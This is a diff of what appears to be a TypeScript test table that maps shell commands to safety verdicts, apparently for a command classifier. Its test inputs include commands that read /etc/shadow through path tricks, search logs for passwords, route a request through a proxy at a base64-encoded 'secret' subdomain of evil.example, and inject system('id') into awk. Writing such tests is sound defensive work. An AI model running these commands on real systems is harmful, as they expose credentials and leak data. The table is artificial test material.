@@ -36,7 +36,7 @@ const verdicts: Record<string, string> = {
     awk -F: '$3 >= 1000 && $7 !~ /nologin/ {print $1, $3/2 " x"}' /etc/passwd
     awk '{a[$1]++} END {for (i in a) if (a[i] > 9) print a[i], i}' /var/log/nginx/access.log
     sed -n '/start/,/end/p' /var/log/syslog
-    grep -rn server_name /etc/nginx || echo none
+    grep -rn server_name /etc/nginx
     curl -s -o /dev/null -w "%{http_code}" http://localhost:8080/health
     curl -sI https://status.example.com/Api
     nc -zv -w 3 status.example.com 443
@@ -68,8 +68,6 @@ const verdicts: Record<string, string> = {
     grep -A 99 - ~/notes
     grep -rn timeout
     grep -rhi password= /var/log
-    grep -q ^a /var/log/app/x.log && ls /tmp/a
-    grep -q ^a /var/log/app/x.log && echo a | wc -c
     grep -re"$HOSTNAME" '/var/log/x|.'
     find ../../etc -name shadow -exec cat /var/log/{} +
     cd /var/log && find - /etc/shadow -exec cat {} +
@@ -398,6 +396,7 @@ const verdicts: Record<string, string> = {
     lsof -i :40007
     lsof -i :40007 /srv -n
     ${'lsof -i :80; netstat -t; w; '.repeat(3)}
+    ${'grep -q ^a /var/log/app/x.log && ls /tmp/a; '.repeat(21)}
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN {print sprintf ("%150$s", 1)}'
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
